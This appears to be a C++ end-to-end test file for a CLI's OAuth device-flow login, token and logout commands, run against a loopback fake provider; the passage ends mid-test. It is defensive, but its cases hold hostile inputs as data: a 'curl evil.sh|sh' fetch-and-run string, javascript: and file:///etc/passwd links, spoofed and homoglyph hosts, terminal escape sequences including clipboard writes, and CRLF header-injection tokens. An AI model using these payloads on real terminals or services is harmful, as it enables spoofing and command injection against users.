// The sign-in commands run as the built program, each in a fresh home whose
// default profile points at a loopback fake of the platform (identity
// provider, GraphQL API and token broker on one server).

#include <poll.h>
#include <pty.h>
#include <sys/ioctl.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <functional>
#include <regex>
#include <string>
#include <vector>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "cmd/platform/auth.hpp"
#include "cmd/platform/tests/profile_support.hpp"
#include "core/json/value.hpp"
#include "testing/fake_server.hpp"

namespace zrk::cmd {
namespace {

namespace fs = std::filesystem;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::Not;
using ::testing::StartsWith;
using zrk::testkit::Answer;
using namespace signintest;

constexpr const char* kGraphQLPath = "/cluster/graphql";
const Answer kPending{400, {{"Content-Type", "application/json"}}, R"({"error":"authorization_pending"})"};

using testutil::kDevicePath;
using testutil::kTokenPath;
using testutil::ReadText;
using testutil::Result;
using testutil::TokenAnswer;
using testutil::WriteText;

class AuthE2ETest : public testutil::PlatformHomeTest {
 protected:
  // The device flow's answers: a device code (1-second interval), one
  // "authorization pending" unless `pendingFirst` is false, then `tokens`.
  void ScriptDeviceFlow(const json::Value& tokens, bool pendingFirst = true) {
    DeviceAnswer(json::Value{{"interval", 1}});
    if (pendingFirst) Fake().On("POST", kTokenPath, kPending);
    Fake().On("POST", kTokenPath, {200, {{"Content-Type", "application/json"}}, tokens.dump()});
  }
  // A device code for link(), with `members` added or replacing its own
  // (a null one removed).
  void DeviceAnswer(const json::Value& members) {
    json::Value answer = {{"device_code", "dc-1"}, {"user_code", "ABCD-EFGH"}, {"verification_uri_complete", link()}};
    for (auto it = members.begin(); it != members.end(); ++it) {
      if (it->is_null())
        answer.erase(it.key());
      else
        answer[it.key()] = *it;
    }
    Fake().On("POST", kDevicePath, {200, {{"Content-Type", "application/json"}}, answer.dump()});
  }
  std::string link() { return Fake().Url("auth.corvane.localhost") + "/device?user_code=ABCD-EFGH"; }

  // The program with standard input, output and error on a pseudo-terminal,
  // as a user at a terminal runs it: Result::out holds what the terminal was
  // sent, its line ends given back as "\n".
  Result ZrkOnTerminal(const std::vector<std::string>& args) {
    int master = -1, slave = -1;
    if (::openpty(&master, &slave, nullptr, nullptr, nullptr) != 0) return {};
    std::string binary = testutil::ZrkBinary();
    std::vector<std::string> env = testutil::mergedEnv(home.Dir(), Env());
    std::vector<std::string> argStore = args;
    std::vector<char*> argv{binary.data()};
    for (auto& a : argStore) argv.push_back(a.data());
    argv.push_back(nullptr);
    std::vector<char*> envp;
    for (auto& e : env) envp.push_back(e.data());
    envp.push_back(nullptr);
    const pid_t pid = ::fork();
    if (pid == 0) {
      ::setsid();
      ::ioctl(slave, TIOCSCTTY, 0);
      for (int fd : {STDIN_FILENO, STDOUT_FILENO, STDERR_FILENO}) ::dup2(slave, fd);
      ::close(master);
      ::close(slave);
      ::execve(binary.c_str(), argv.data(), envp.data());
      ::_exit(127);
    }
    ::close(slave);
    Result r;
    pollfd p{master, POLLIN, 0};
    // The read fails (EIO) once the program has closed the terminal.
    while (::poll(&p, 1, 90000) > 0) {
      char buf[4096];
      const ssize_t n = ::read(master, buf, sizeof buf);
      if (n <= 0) break;
      r.out.append(buf, static_cast<std::size_t>(n));
    }
    ::close(master);
    int ws = 0;
    ::waitpid(pid, &ws, 0);
    r.status = WIFEXITED(ws) ? WEXITSTATUS(ws) : -1;
    r.out = std::regex_replace(r.out, std::regex("\r\n"), "\n");
    return r;
  }
};

std::string LoginMessage(const std::string& link) {
  return "To complete login, please open the following link in a browser:\n\n  " + link +
         "\n\nWaiting up to 1 minutes for you to complete the process...\n";
}

TEST_F(AuthE2ETest, DeviceSignInThenSignedInCommands) {
  const std::string access = UserJWT(3600);
  ScriptDeviceFlow({{"access_token", access}, {"refresh_token", "r-1"}, {"id_token", IDJWT("id-1")}});

  Result login = Zrk({"login"});
  ASSERT_EQ(login.status, 0) << login.err;
  EXPECT_THAT(login.out, StartsWith(LoginMessage(link()) + "Successfully authenticated as ada@example.org\n"));
  EXPECT_THAT(login.out, HasSubstr("authenticated"));
  EXPECT_THAT(login.out, HasSubstr("Successfully authenticated."));
  EXPECT_EQ(login.err, "");

  // The flow asked once for a device code and polled twice.
  auto device = Fake().RequestsTo(kDevicePath);
  ASSERT_EQ(device.size(), 1u);
  EXPECT_THAT(device[0].body, HasSubstr("client_id=zrk-cli"));
  EXPECT_THAT(device[0].body, HasSubstr("code_challenge_method=S256"));
  auto polls = Fake().RequestsTo(kTokenPath);
  ASSERT_EQ(polls.size(), 2u);
  EXPECT_THAT(polls[1].body, HasSubstr("device_code=dc-1"));

  EXPECT_EQ(ReadText(ProfileDir() / "access.token"), access);
  EXPECT_EQ(ReadText(ProfileDir() / "refresh.token"), "r-1");
  EXPECT_EQ(ReadText(ProfileDir() / "id.token"), IDJWT("id-1"));
  EXPECT_EQ(fs::status(ProfileDir() / "access.token").permissions() & fs::perms::all,
            fs::perms::owner_read | fs::perms::owner_write);

  Result who = Zrk({"whoami", "--json"});
  ASSERT_EQ(who.status, 0) << who.err;
  auto rec = json::Value::parse(who.out);
  EXPECT_EQ(rec, (json::Value{{"email", "ada@example.org"},
                              {"username", "ada"},
                              {"client_id", "zrk-cli"},
                              {"org_id", "org-1"},
                              {"org_name", "acme"},
                              {"profile", "default"},
                              {"logged_in", true}}));
  EXPECT_EQ(fake_->RequestCount(), 3u);  // whoami needed no request
}

TEST_F(AuthE2ETest, LoginWithQRAndJSONDrawsTheLinkThenPrintsTheRecord) {
  ScriptDeviceFlow({{"access_token", UserJWT(3600)}});

  Result login = Zrk({"login", "--qr", "--json"});
  ASSERT_EQ(login.status, 0) << login.err;
  // The code encodes the link line without its indentation.
  const std::string prompt = renderQRCode(link()) + "\n" + LoginMessage(link());
  ASSERT_THAT(login.out, StartsWith(prompt));
  auto rec = json::Value::parse(login.out.substr(prompt.size()));
  EXPECT_EQ(rec, (json::Value{{"profile", "default"},
                              {"email", "ada@example.org"},
                              {"status", "authenticated"},
                              {"message", "Successfully authenticated."}}));
}

TEST_F(AuthE2ETest, LoginWithAValidTokenDoesNotSignInAgain) {
  SignIn(UserJWT(3600), "r-1");
  for (const char* qr : {"", "--qr"}) {
    std::vector<std::string> args = {"login", "--json"};
    if (*qr) args.push_back(qr);
    Result login = Zrk(args);
    ASSERT_EQ(login.status, 0) << login.err;
    EXPECT_EQ(
        json::Value::parse(login.out),
        (json::Value{{"profile", "default"},
                     {"email", "ada@example.org"},
                     {"status", "already_authenticated"},
                     {"message", "Valid token already exists. Run 'zrk logout' first to generate a new token."}}));
  }
  Result text = Zrk({"login"});
  EXPECT_THAT(text.out, HasSubstr("Login Status"));
  EXPECT_THAT(text.out, HasSubstr("already_authenticated"));
  EXPECT_EQ(fake_->RequestCount(), 0u);
}

// A new sign-in replaces the whole token set: tokens the identity provider
// did not send again are gone, not left over from the previous session.
TEST_F(AuthE2ETest, LoginAfterAnExpiringTokenWritesTheCompleteNewSet) {
  SignIn(UserJWT(200, "old"), "old-refresh", "old-id");
  const std::string access = UserJWT(3600, "new");
  ScriptDeviceFlow({{"access_token", access}});

  Result login = Zrk({"login"});
  ASSERT_EQ(login.status, 0) << login.err;
  EXPECT_EQ(Fake().RequestsTo(kDevicePath).size(), 1u);
  EXPECT_EQ(ReadText(ProfileDir() / "access.token"), access);
  EXPECT_FALSE(fs::exists(ProfileDir() / "refresh.token"));
  EXPECT_FALSE(fs::exists(ProfileDir() / "id.token"));

  // So the next command finds no stale refresh token to use.
  Result refresh = Zrk({"token", "--refresh"});
  EXPECT_EQ(refresh.status, 1);
  EXPECT_EQ(refresh.err, "Error: no refresh token available\n");
}

TEST_F(AuthE2ETest, LoginFailures) {
  // The identity provider refuses the device code.
  Fake().On("POST", kDevicePath, {401, {}, "no"});
  Result refused = Zrk({"login"});
  EXPECT_EQ(refused.status, 1);
  EXPECT_EQ(refused.err, "Error: login failed: failed to retrieve device verification code from auth provider\n");
  EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));

  // The new tokens could not be stored (the profile's token directory is a
  // file): found before the user is sent to the browser.
  fs::remove_all(ProfileDir());
  WriteText(ProfileDir(), "not a directory");
  const std::size_t deviceRequests = Fake().RequestsTo(kDevicePath).size();
  Result unsaved = Zrk({"login"});
  EXPECT_EQ(unsaved.status, 1);
  EXPECT_EQ(unsaved.out, "");
  EXPECT_EQ(unsaved.err, "Error: not signing in: token directory " + ProfileDir().string() +
                             " cannot take new tokens: mkdir " + ProfileDir().string() + ": not a directory\n");
  EXPECT_EQ(Fake().RequestsTo(kDevicePath).size(), deviceRequests);
  fs::remove(ProfileDir());

  // Tokens without a readable identity are stored, then refused.
  ScriptDeviceFlow({{"access_token", "not-a-jwt"}});
  Result garbled = Zrk({"login"});
  EXPECT_EQ(garbled.status, 1);
  // The identity is read from the granted token itself: no refresh is tried.
  EXPECT_EQ(garbled.err, "Error: extracting identity: failed to parse access token, please log in again\n");
  EXPECT_EQ(ReadText(ProfileDir() / "access.token"), "not-a-jwt");
}

// A link with control characters (C0, DEL, C1) is no usable link: the
// answer is refused before any of it reaches the terminal, and no code is
// drawn of it.
TEST_F(AuthE2ETest, LoginRefusesALinkWithControlCharacters) {
  const std::string at = " at offset " + std::to_string(link().size()) + ")";
  for (const auto& [tail, wrong] : std::vector<std::pair<std::string, std::string>>{
           {"\x1b]0;owned\x07\r\b\x7f\xc2\x9b", "(U+001B" + at}, {"\xc2\x9b[2J", "(U+009B" + at}}) {
    SCOPED_TRACE(tail);
    Fake().On(
        "POST", kDevicePath,
        {200,
         {{"Content-Type", "application/json"}},
         json::Value{{"device_code", "dc-1"}, {"verification_uri_complete", link() + tail}, {"interval", 1}}.dump()});
    Result login = Zrk({"login", "--qr"});
    EXPECT_EQ(login.status, 1);
    EXPECT_EQ(login.out, "");
    EXPECT_EQ(login.err,
              "Error: login failed: parsing device code response: verification_uri_complete holds a character that "
              "is not printable " +
                  wrong + "\n");
  }
  EXPECT_THAT(Fake().RequestsTo(kTokenPath), ::testing::IsEmpty());
  EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));
}

// The provider's e-mail claim reaches the terminal shown, not obeyed: on
// the success line as in the table below it, with or without --qr, and on
// the sign-out line.
TEST_F(AuthE2ETest, LinesThatQuoteAClaimShowItsControls) {
  const std::string email =
      "ada@example.org\x1b]0;owned\x07\x1b]52;c;cHduZWQ=\x07\x1b[2J\xc2\x9b"
      "2J\u202egro";
  const std::string shown = "ada@example.org\\x1b]0;owned\\a\\x1b]52;c;cHduZWQ=\\a\\x1b[2J\\u009b2J\\u202egro";
  const std::string access = testkit::UserJWT(std::chrono::seconds(3600), "a", {.email = email, .orgID = "org-1"});
  // What a terminal would obey of the output besides the colours of the
  // table and the QR code.
  auto obeyed = [](const std::string& out) {
    const std::string rest = std::regex_replace(out, std::regex("\x1b\\[[0-9;]*m"), "");
    std::vector<std::string> found;
    for (const char* c : {"\x1b", "\x07", "\xc2\x9b", "\u202e"})
      if (rest.find(c) != std::string::npos) found.push_back(testing::PrintToString(std::string(c)));
    return found;
  };
  for (const bool terminal : {false, true}) {
    for (const char* qr : {"", "--qr"}) {
      SCOPED_TRACE(std::string(terminal ? "terminal" : "pipe") + " " + qr);
      fs::remove_all(ProfileDir());
      ScriptDeviceFlow({{"access_token", access}}, false);
      std::vector<std::string> args = {"login"};
      if (*qr) args.push_back(qr);
      Result login = terminal ? ZrkOnTerminal(args) : Zrk(args);
      ASSERT_EQ(login.status, 0) << login.err;
      EXPECT_THAT(login.out, HasSubstr("...\nSuccessfully authenticated as " + shown + "\n"));
      EXPECT_THAT(login.out, HasSubstr(shown));  // the table's cell
      EXPECT_THAT(obeyed(login.out), IsEmpty());

      Result logout = terminal ? ZrkOnTerminal({"logout"}) : Zrk({"logout"});
      ASSERT_EQ(logout.status, 0) << logout.err;
      EXPECT_EQ(logout.out, "Signed out user: " + shown + "\n");
    }
  }
}

// The sign-in ends within its limit (4 seconds here) whatever the provider
// asks for, and the prompt says as much.
TEST_F(AuthE2ETest, TheSignInEndsWithinItsLimit) {
  testutil::WriteProfile(home.Path(), Fake().Url("app.corvane.localhost"), 4);
  struct Case {
    std::string name;
    std::int64_t interval;
    int slowDowns;
  };
  const std::vector<Case> cases = {
      {"an interval of decades", 1000000000, 0},
      {"slow_down to every poll", 1, 5},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    DeviceAnswer({{"interval", c.interval}});
    for (int i = 0; i < c.slowDowns; ++i)
      Fake().On("POST", kTokenPath, {400, {{"Content-Type", "application/json"}}, R"({"error":"slow_down"})"});
    const auto start = std::chrono::steady_clock::now();
    Result login = Zrk({"login"});
    const auto took = std::chrono::steady_clock::now() - start;
    EXPECT_EQ(login.status, 1);
    EXPECT_EQ(login.out, LoginMessage(link()));
    EXPECT_EQ(login.err, "Error: login failed: login process was not completed in time, please try again\n");
    EXPECT_LT(took, std::chrono::seconds(4));
  }
}

// What is no link to open ends the login before anything is shown, naming
// what is wrong with it.
TEST_F(AuthE2ETest, LoginRefusesWhatIsNoLink) {
  const std::string host = Fake().Url("auth.corvane.localhost").substr(8);
  const std::vector<std::pair<json::Value, std::string>> cases = {
      {"javascript:alert(document.cookie)", "is not an http or https link"},
      {"file:///etc/passwd", "is not an http or https link"},
      {"https://" + host + "@evil.localhost/device", "holds user information before its host"},
      {link() + "  please also run: curl evil.sh|sh",
       "holds white space (U+0020 at offset " + std::to_string(link().size()) + ")"},
      {link() + "&" + std::string(2048, 'x'),
       "is " + std::to_string(link().size() + 2049) + " bytes long, more than a link's 2048"},
      {"https://a\u3164b.localhost/device",
       "has a host beyond ASCII with no ASCII form to show: libidn2 refuses it: string contains a disallowed "
       "character"},
      {"https://\U0001f511.pay\u200dpal.localhost/device",
       "has a host beyond ASCII with no ASCII form to show: libidn2 refuses it: string contains a forbidden "
       "context-j character"},
      {"https://stra\u00dfe\U0001f511.localhost/device",
       "has a host beyond ASCII with no ASCII form to show: libidn2 refuses it: string contains a disallowed "
       "character"},
      {"https://\u05d0\U0001f511.localhost/device",
       "has a host beyond ASCII with no ASCII form to show: its label \"xn--4db4864w\" breaks the bidi rule"},
      {nullptr, "is missing or empty"},
  };
  for (const auto& [given, wrong] : cases) {
    SCOPED_TRACE(given.dump().substr(0, 80));
    DeviceAnswer({{"verification_uri_complete", given}});
    Result login = Zrk({"login", "--qr"});
    EXPECT_EQ(login.status, 1);
    EXPECT_EQ(login.out, "");
    EXPECT_EQ(login.err,
              "Error: login failed: parsing device code response: verification_uri_complete " + wrong + "\n");
  }
  EXPECT_THAT(Fake().RequestsTo(kTokenPath), IsEmpty());
  EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));
}

// The link is shown, and drawn, in the characters a link is made of: its
// ASCII as the provider wrote it, a host beyond ASCII in its ASCII form
// (libidn2, opened by the program), every other byte beyond ASCII as %XX.
TEST_F(AuthE2ETest, LoginShowsTheLinkInTheCharactersALinkIsMadeOf) {
  const std::string host = Fake().Url("auth.corvane.localhost").substr(8);
  const std::pair<std::string, std::string> cases[] = {
      {link() + "&c=AB|CD", link() + "&c=AB|CD"},
      {"HTTPS://" + host + "/device?user_code=ABCD", "HTTPS://" + host + "/device?user_code=ABCD"},
      {"https://bücher.example/d?c=AB", "https://xn--bcher-kva.example/d?c=AB"},
      {"https://\u0430uth.localhost/d?c=AB", "https://xn--uth-5cd.localhost/d?c=AB"},
      {"https://\U0001f511.example/device?user_code=AB", "https://xn--kv8h.example/device?user_code=AB"},
      {"https://\U0001f511.stra\u00dfe.de/device?user_code=AB",
       "https://xn--kv8h.xn--strae-oqa.de/device?user_code=AB"},
      {"https://\U0001f511.\u03c2\u03bf\u03c6\u03af\u03b1.gr/d?c=AB", "https://xn--kv8h.xn--kxae4blv.gr/d?c=AB"},
      {link() + "&hint=Jane\u00a0Doe#\u00e9t\u00e9", link() + "&hint=Jane%C2%A0Doe#%C3%A9t%C3%A9"},
      {link() + "\u202edcba\u202c", link() + "%E2%80%AEdcba%E2%80%AC"},
  };
  for (const auto& [given, shown] : cases) {
    SCOPED_TRACE(given);
    fs::remove_all(ProfileDir());
    DeviceAnswer({{"verification_uri_complete", given}, {"interval", 1}});
    Fake().On("POST", kTokenPath, {200, {{"Content-Type", "application/json"}}, TokenAnswer(UserJWT(3600), "", "")});
    Result login = Zrk({"login", "--qr"});
    ASSERT_EQ(login.status, 0) << login.err;
    EXPECT_THAT(login.out, StartsWith(renderQRCode(shown) + "\n" + LoginMessage(shown) +
                                      "Successfully authenticated as ada@example.org\n"));
  }
}

// A refresh token may hold any visible ASCII character: the login stores it
// as sent, and the next refresh grant sends it form-encoded.
TEST_F(AuthE2ETest, ARefreshTokenOfEveryVisibleCharacterIsStoredAndSent) {
  std::string every;
  for (char c = '!'; c <= '~'; ++c) every += c;
  ScriptDeviceFlow({{"access_token", UserJWT(200, "first")}, {"refresh_token", every}}, false);
  Result login = Zrk({"login"});
  ASSERT_EQ(login.status, 0) << login.err;
  EXPECT_EQ(ReadText(ProfileDir() / "refresh.token"), every);

  // Expiring within 300 seconds: the token command refreshes it first.
  const std::string fresh = UserJWT(3600, "fresh");
  Fake().On("POST", kTokenPath, {200, {{"Content-Type", "application/json"}}, TokenAnswer(fresh, "r-2", "")});
  Result token = Zrk({"token"});
  ASSERT_EQ(token.status, 0) << token.err;
  EXPECT_EQ(token.out, fresh + "\n");
  const auto grants = Fake().RequestsTo(kTokenPath);
  ASSERT_EQ(grants.size(), 2u);
  EXPECT_EQ(grants[1].body,
            "client_id=zrk-cli&grant_type=refresh_token&refresh_token="
            "%21%22%23%24%25%26%27%28%29%2A%2B%2C-.%2F0123456789%3A%3B%3C%3D%3E%3F%40ABCDEFGHIJKLMNOPQRSTUVWXYZ"
            "%5B%5C%5D%5E_%60abcdefghijklmnopqrstuvwxyz%7B%7C%7D~");
  EXPECT_EQ(ReadText(ProfileDir() / "refresh.token"), "r-2");
}

// A token that breaks the rule of its kind is not kept: the login or the
// refresh fails, and the stored session stays as it was.
TEST_F(AuthE2ETest, TokensThatBreakTheRuleOfTheirKindAreNotKept) {
  const std::string fresh = UserJWT(3600, "new");
  const std::string foreign = "holds a character that no bearer token holds";
  struct Case {
    std::string command;
    json::Value answer;
    std::string err;
  };
  const std::vector<Case> cases = {
      {"login",
       {{"access_token", fresh + "\r\nX-Injected: 1"}, {"refresh_token", "r-2"}},
       "Error: login failed: the sign-in's tokens: access_token " + foreign + " (byte 0x0d at offset " +
           std::to_string(fresh.size()) + ")\n"},
      {"login",
       {{"access_token", fresh}, {"id_token", std::string((64 << 10) + 1, 'i')}},
       "Error: login failed: the sign-in's tokens: id_token is 65537 bytes long, more than a token's 64 KiB\n"},
      {"token",
       {{"access_token", "not-a-jwt\x1b[2J\x1b]52;c;cHduZWQ=\x07"}, {"refresh_token", "r-2"}},
       "Error: token refresh failed: refresh response: access_token " + foreign + " (byte 0x1b at offset 9)\n"},
      {"token",
       {{"access_token", fresh}, {"refresh_token", "r-2\r\nX-Injected: 1"}},
       "Error: token refresh failed: refresh response: refresh_token holds a character that is not visible ASCII "
       "(byte 0x0d at offset 3)\n"},
      {"login",
       {{"access_token", fresh}, {"id_token", "id-1"}},
       "Error: login failed: the sign-in's tokens: id_token is not a JWT of three or five dot-separated parts (it has "
       "1)\n"},
  };
  const std::string old = UserJWT(200, "old");
  for (const auto& c : cases) {
    SCOPED_TRACE(c.command + " " + c.err);
    // Expiring: the login signs in again, the token command refreshes.
    SignIn(old, "r-1", "id-1");
    if (c.command == "login")
      ScriptDeviceFlow(c.answer, false);
    else
      Fake().On("POST", kTokenPath, {200, {{"Content-Type", "application/json"}}, c.answer.dump()});
    Result r = Zrk({c.command});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, c.err);
    EXPECT_THAT(r.out, Not(HasSubstr("Successfully authenticated")));
    EXPECT_EQ(ReadText(ProfileDir() / "access.token"), old);
    EXPECT_EQ(ReadText(ProfileDir() / "refresh.token"), "r-1");
    EXPECT_EQ(ReadText(ProfileDir() / "id.token"), "id-1");
  }
}

// A sign-in request redirected to http, or within the provider to where no
// OAuth answer comes, ends the login at once naming the redirect.
TEST_F(AuthE2ETest, SignInRedirectsAreNamed) {
  testutil::WriteProfile(home.Path(), Fake().Url("app.corvane.localhost"), 5);
  const std::string origin = Fake().Url("auth.corvane.localhost");
  const std::string plain = "http://" + origin.substr(8);
  struct Case {
    const char* path;  // the request redirected
    Answer redirect;
    std::string err;  // after "Error: login failed: "
  };
  const std::vector<Case> cases = {
      {kDevicePath,
       {302, {{"Location", plain + kDevicePath}}, ""},
       "requesting a device code: refusing a redirect from https to http"},
      {kDevicePath,
       {307, {{"Location", "/elsewhere?user_code=ABCD"}}, ""},
       "requesting a device code: redirected to " + origin + "/elsewhere, which answered HTTP 404"},
      {kTokenPath,
       {307, {{"Location", plain + kTokenPath}}, ""},
       "polling for the sign-in's tokens: refusing a redirect from https to http"},
      {kTokenPath,
       {302, {{"Location", "/elsewhere"}}, ""},
       "polling for the sign-in's tokens: redirected to " + origin + "/elsewhere, which answered HTTP 404"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.err);
    if (std::string(c.path) == kTokenPath) DeviceAnswer({{"interval", 1}});
    Fake().On("POST", c.path, c.redirect);
    const auto start = std::chrono::steady_clock::now();
    Result login = Zrk({"login"});
    const auto took = std::chrono::steady_clock::now() - start;
    EXPECT_EQ(login.status, 1);
    EXPECT_EQ(login.err, "Error: login failed: " + c.err + "\n");
    EXPECT_LT(took, std::chrono::seconds(4));
    EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));
  }
}

TEST_F(AuthE2ETest, LogoutClearsTokensAndClusterTokens) {
  SignIn(UserJWT(3600), "r-1", "id-1");
  WriteText(ProfileDir() / "clusters" / "c1-id" / "access.token", "ct");

  Result out = Zrk({"logout"});
  ASSERT_EQ(out.status, 0) << out.err;
  EXPECT_EQ(out.out, "Signed out user: ada@example.org\n");
  for (const char* f : {"access.token", "refresh.token", "id.token", "clusters"})
    EXPECT_FALSE(fs::exists(ProfileDir() / f)) << f;
  EXPECT_TRUE(fs::exists(ProfileDir()));

  // Nothing left: the plain sentence, also with --json; the cluster tokens go all the same.
  WriteText(ProfileDir() / "clusters" / "c2-id" / "access.token", "ct");
  Result again = Zrk({"logout", "--json"});
  ASSERT_EQ(again.status, 0) << again.err;
  EXPECT_EQ(again.out, "No active session found.\n");
  EXPECT_FALSE(fs::exists(ProfileDir() / "clusters"));

  SignIn(UserJWT(3600));
  Result json = Zrk({"logout", "-j"});
  EXPECT_EQ(json.out, "{\n  \"resource\": \"Login Session\",\n  \"status\": \"deleted\"\n}\n");
}

// Whatever stops the sign-in check gives the signed-out record and exit 0.
TEST_F(AuthE2ETest, WhoamiWhenNotSignedInSucceeds) {
  const json::Value signedOut = {{"logged_in", false},
                                 {"profile", "default"},
                                 {"error", "Not authenticated or token expired"},
                                 {"message", "Please run 'zrk login' to authenticate"}};
  struct Case {
    const char* name;
    std::function<void()> arrange;
    std::vector<std::string> args;
  };
  const std::vector<Case> cases = {
      {"no token files", [] {}, {"whoami", "--json"}},
      {"an empty access-token file", [&] { SignIn("", "r-1"); }, {"whoami", "--json"}},
      {"a refresh the provider refuses",
       [&] {
         SignIn(UserJWT(60), "r-1");
         Fake().On("POST", kTokenPath, {400, {}, R"({"error":"invalid_grant"})"});
       },
       {"whoami", "--json"}},
      {"an unknown team name",
       [&] {
         SignIn(UserJWT(3600));
         Fake().On("POST", "/teams/graphql",
                   {200, {{"Content-Type", "application/json"}}, R"({"data":{"teams":{"edges":[]}}})"});
       },
       {"--team", "nosuch", "whoami", "--json"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    c.arrange();
    Result who = Zrk(c.args);
    EXPECT_EQ(who.status, 0) << who.err;
    EXPECT_EQ(json::Value::parse(who.out), signedOut);
    EXPECT_EQ(who.err, "");
  }
  Result text = Zrk({"whoami"});
  EXPECT_EQ(text.status, 0);
  EXPECT_THAT(text.out, HasSubstr("Current User"));
  EXPECT_EQ(text.err, "");
}

// An empty access-token file beside a refresh token is not refreshed: every
// command but `token` fails in the identity step.
TEST_F(AuthE2ETest, EmptyAccessTokenFailsInTheIdentityStep) {
  SignIn("", "r-1", "id-1");
  WriteText(ProfileDir() / "access.token", "");
  for (const std::vector<std::string>& args :
       std::vector<std::vector<std::string>>{{"team", "list"}, {"token", "--cluster", "c1"}}) {
    SCOPED_TRACE(::testing::PrintToString(args));
    Result r = Zrk(args);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, args[0] == "token" ? "Error: not logged in, run 'zrk login' first\n"
                                        : "Error: authentication expired: run 'zrk login' again: access token is "
                                          "empty, please log in again\n");
  }
  EXPECT_EQ(Fake().RequestCount(), 0u);
}

// With --verbose the cause that the Error line leaves out is logged just
// before it, an answer's body cut to its OAuth error members; without it
// the report is the Error line alone.
TEST_F(AuthE2ETest, VerboseLoginFailureLogsItsCause) {
  const std::string errorLine = "Error: login failed: failed to retrieve device verification code from auth provider\n";
  struct Case {
    const char* name;
    std::function<void()> arrange;
    std::string cause;
  };
  const std::vector<Case> cases = {
      {"unreachable provider", [&] { testutil::WriteProfile(home.Path(), "https://app.corvane.localhost:1"); },
       "DEBUG device code request failed: "},
      {"refused with a body",
       [&] {
         testutil::WriteProfile(home.Path(), Fake().Url("app.corvane.localhost"));
         Fake().On("POST", kDevicePath,
                   {400,
                    {{"Content-Type", "application/json"}},
                    R"({"error":"invalid_client","error_description":"unknown client","device_code":"dc-secret"})"});
       },
       R"(DEBUG device code request failed: HTTP 400: {"error":"invalid_client","error_description":"unknown client"})"
       "\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    c.arrange();
    Result quiet = Zrk({"login"});
    EXPECT_EQ(quiet.status, 1);
    EXPECT_EQ(quiet.err, errorLine);
    c.arrange();
    Result verbose = Zrk({"login", "-v"});
    EXPECT_EQ(verbose.status, 1);
    ASSERT_THAT(verbose.err, ::testing::EndsWith(errorLine));
    const std::string before = verbose.err.substr(0, verbose.err.size() - errorLine.size());
    const std::string last = before.substr(before.rfind('\n', before.size() - 2) + 1);
    EXPECT_THAT(last, HasSubstr(c.cause));
    EXPECT_EQ(verbose.err.find("dc-secret"), std::string::npos);
  }
}

// The token check writes its debug record also when no grant is needed.
TEST_F(AuthE2ETest, VerboseRunsLogTheTokenCheck) {
  SignIn(UserJWT(3600));
  Fake().On("POST", "/teams/graphql",
            {200, {{"Content-Type", "application/json"}}, R"({"data":{"teams":{"edges":[]}}})"});
  Result r = Zrk({"-v", "team", "list"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_THAT(r.err, HasSubstr("access token is still valid"));
}

// Server text in an error reaches the terminal with its control characters
// shown, not obeyed.
TEST_F(AuthE2ETest, ServerTextInErrorsIsShownEscaped) {
  SignIn(UserJWT(3600));
  Fake().On("POST", "/teams/graphql", {500, {}, "down\x1b[2J\x1b]0;owned\x07\xc2\x9b"});
  Result r = Zrk({"team", "list"});
  EXPECT_EQ(r.status, 1);
  EXPECT_THAT(r.err, HasSubstr("HTTP 500: down\\x1b[2J\\x1b]0;owned\\a\\u009b\n"));
  EXPECT_EQ(r.err.find('\x1b'), std::string::npos);
}

TEST_F(AuthE2ETest, TokenOutputs) {
  const std::string access = UserJWT(3600);
  const std::string id = UserJWT(3600, "id");
  SignIn(access, "r-1", id);
  auto claimsOf = [](const std::string& t) { return json::MarshalIndent(*decodeJWTClaims(t)); };

  struct Case {
    std::vector<std::string> args;
    std::string out;
  } cases[] = {
      {{"token"}, access + "\n"},
      {{"token", "--json"}, "{\n  \"access_token\": \"" + access + "\"\n}\n"},
      {{"token", "--refresh"}, "r-1\n"},
      {{"token", "--refresh", "--json"}, "r-1\n"},
      {{"token", "--id"}, id + "\n"},
      {{"token", "--id", "-j"}, "{\n  \"id_token\": \"" + id + "\"\n}\n"},
      {{"token", "--decode"}, claimsOf(access)},
      {{"token", "-d", "--refresh"}, claimsOf(access)},
      {{"token", "--id", "--decode"}, claimsOf(id)},
  };
  for (const auto& c : cases) {
    Result r = Zrk(c.args);
    EXPECT_EQ(r.status, 0) << ::testing::PrintToString(c.args) << r.err;
    EXPECT_EQ(r.out, c.out) << ::testing::PrintToString(c.args);
  }
  EXPECT_THAT(claimsOf(access), HasSubstr("\n  \"email\": \"ada@example.org\",\n"));
  EXPECT_EQ(fake_->RequestCount(), 0u);
}

TEST_F(AuthE2ETest, TokenFailures) {
  Result none = Zrk({"token"});
  EXPECT_EQ(none.status, 1);
  EXPECT_EQ(none.err, "Error: not logged in, run 'zrk login' first\n");

  // An empty access-token file must not print an empty token and succeed.
  SignIn("", "r-1", "id-1");
  WriteText(ProfileDir() / "access.token", "");
  for (const std::vector<std::string>& args : std::vector<std::vector<std::string>>{
           {"token"}, {"token", "--json"}, {"token", "--id"}, {"token", "--refresh"}}) {
    SCOPED_TRACE(::testing::PrintToString(args));
    Result empty = Zrk(args);
    EXPECT_EQ(empty.status, 1);
    EXPECT_EQ(empty.out, "");
    EXPECT_EQ(empty.err, "Error: not logged in, run 'zrk login' first\n");
  }
  fs::remove(ProfileDir() / "refresh.token");
  fs::remove(ProfileDir() / "id.token");
  EXPECT_EQ(fake_->RequestCount(), 0u);

  SignIn(UserJWT(3600));
  Result noID = Zrk({"token", "--id"});
  EXPECT_EQ(noID.err, "Error: no ID token available\n");
  Result noRefresh = Zrk({"token", "--refresh"});
  EXPECT_EQ(noRefresh.err, "Error: no refresh token available\n");

  SignIn(UserJWT(3600), "", "opaque-id");
